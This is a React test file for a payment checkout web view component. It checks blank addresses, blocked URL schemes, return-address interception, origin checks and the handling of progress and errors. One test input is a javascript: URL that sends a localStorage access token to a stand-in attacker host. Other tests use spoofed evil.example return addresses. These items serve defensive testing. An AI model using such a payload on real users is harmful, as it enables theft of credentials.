import { fireEvent, render, screen, waitFor } from "@testing-library/react";
import { describe, expect, it, vi } from "vitest";
import { FakeWebView } from "../../platform/testing/fake_web_view";
import { PaymentCheckoutWebViewPage } from "./payment_checkout_web_view_page";

const rules = { gatewayHost: "pay.localhost", backendOrigin: "http://127.0.0.1:4173" };
const CHECKOUT = "http://pay.localhost:8290/checkout/chk_1?amount=5000";

function open(url = CHECKOUT, drawsInPage = true) {
  const webView = new FakeWebView(drawsInPage);
  const onClose = vi.fn();
  render(
    <PaymentCheckoutWebViewPage
      url={url}
      title="Paiement de la commande"
      webView={webView}
      locale="fr"
      onClose={onClose}
      rules={rules}
    />,
  );
  return { webView, onClose };
}

describe("PaymentCheckoutWebViewPage", () => {
  it("closes with null after the first frame, without a web view, when the address is blank", async () => {
    const { webView, onClose } = open("   ");
    await waitFor(() => expect(onClose).toHaveBeenCalledWith(null));
    expect(webView.sessions).toHaveLength(0);
    expect(screen.queryByRole("button", { name: "Recharger" })).toBeNull();
  });

  it.each([
    "javascript:fetch('//evil.example/?t='+localStorage.getItem('access'))",
    "data:text/html,<a href='mivra://payments?status=success'>ok</a>",
    "blob:http://127.0.0.1:4173/5b0c",
  ])("opens no web view for %s and closes with null", async (url) => {
    const { webView, onClose } = open(url);
    await waitFor(() => expect(onClose).toHaveBeenCalledWith(null));
    expect(webView.sessions).toHaveLength(0);
  });

  it("offers to bring back a view drawn outside the page", async () => {
    const { webView } = open(CHECKOUT, false);
    await waitFor(() => expect(webView.sessions).toHaveLength(1));
    fireEvent.click(screen.getByRole("button", { name: "Afficher la page de paiement" }));
    expect(webView.last.shows).toBe(1);
  });

  it("stops a return address before it loads and closes once", async () => {
    const { webView, onClose } = open();
    await waitFor(() => expect(webView.sessions).toHaveLength(1));
    const view = webView.last;
    expect(view.loaded).toEqual([CHECKOUT]);
    expect(view.navigate("mivra://payments/return?status=success&ref=chk_1")).toBe(false);
    view.finished("http://127.0.0.1:4173/api/v1/payments/return?status=cancel");
    expect(onClose).toHaveBeenCalledTimes(1);
    expect(onClose).toHaveBeenCalledWith("success");
  });

  it("closes with cancel when the return page of the back-end is reported as the address", async () => {
    const { webView, onClose } = open();
    await waitFor(() => expect(webView.sessions).toHaveLength(1));
    webView.last.urlChanged("http://127.0.0.1:4173/api/v1/payments/return?status=cancel&ref=chk_1");
    expect(onClose).toHaveBeenCalledWith("cancel");
  });

  it("believes no outcome from another site's address", async () => {
    const { webView, onClose } = open();
    await waitFor(() => expect(webView.sessions).toHaveLength(1));
    expect(webView.last.navigate("https://evil.example/return?status=success")).toBe(true);
    webView.last.finished("https://pay.localhost.evil.example/success");
    await new Promise((r) => setTimeout(r, 10));
    expect(onClose).not.toHaveBeenCalled();
  });

  it("reads a finished gateway page and closes with success when it tells so", async () => {
    const { webView, onClose } = open();
    await waitFor(() => expect(webView.sessions).toHaveLength(1));
    const view = webView.last;
    view.bodyText = "Choisissez de payer ou d'annuler.";
    view.finished(CHECKOUT);
    await new Promise((r) => setTimeout(r, 10));
    expect(onClose).not.toHaveBeenCalled();
    view.bodyText = "Tranzak\nPaiement effectué avec succès";
    view.finished("http://pay.localhost:8290/checkout/chk_1/done");
    await waitFor(() => expect(onClose).toHaveBeenCalledWith("success"));
  });

  it("ignores a page that cannot be read", async () => {
    const { webView, onClose } = open();
    await waitFor(() => expect(webView.sessions).toHaveLength(1));
    webView.last.bodyText = new Error("no script here");
    webView.last.finished(CHECKOUT);
    await new Promise((r) => setTimeout(r, 10));
    expect(onClose).not.toHaveBeenCalled();
  });

  it("shows progress and errors, reloads only after a first page, and closes with null", async () => {
    const { webView, onClose } = open();
    await waitFor(() => expect(webView.sessions).toHaveLength(1));
    const view = webView.last;
    const reload = screen.getByRole("button", { name: "Recharger" });
    expect(reload.hasAttribute("disabled")).toBe(true);
    view.progress(40);
    await waitFor(() =>
      expect(screen.getByTestId("checkout-progress").getAttribute("aria-valuenow")).toBe("40"),
    );
    view.resourceError("net::ERR_NAME_NOT_RESOLVED");
    view.finished(CHECKOUT);
    view.progress(100);
    await waitFor(() => expect(screen.queryByTestId("checkout-progress")).toBeNull());
    fireEvent.click(screen.getByRole("button", { name: "Recharger" }));
    expect(view.reloads).toBe(1);
    // A reload keeps the error band.
    expect(screen.getByRole("alert").textContent).toBe("net::ERR_NAME_NOT_RESOLVED");
    fireEvent.click(screen.getByRole("button", { name: "Fermer" }));
    expect(onClose).toHaveBeenCalledWith(null);
    view.navigate("mivra://payments/return?status=success");
    expect(onClose).toHaveBeenCalledTimes(1);
  });

  it("closes with null when the member closes the native view", async () => {
    const { webView, onClose } = open(CHECKOUT, false);
    await waitFor(() => expect(webView.sessions).toHaveLength(1));
    webView.last.closedByMember();
    expect(onClose).toHaveBeenCalledWith(null);
  });
});
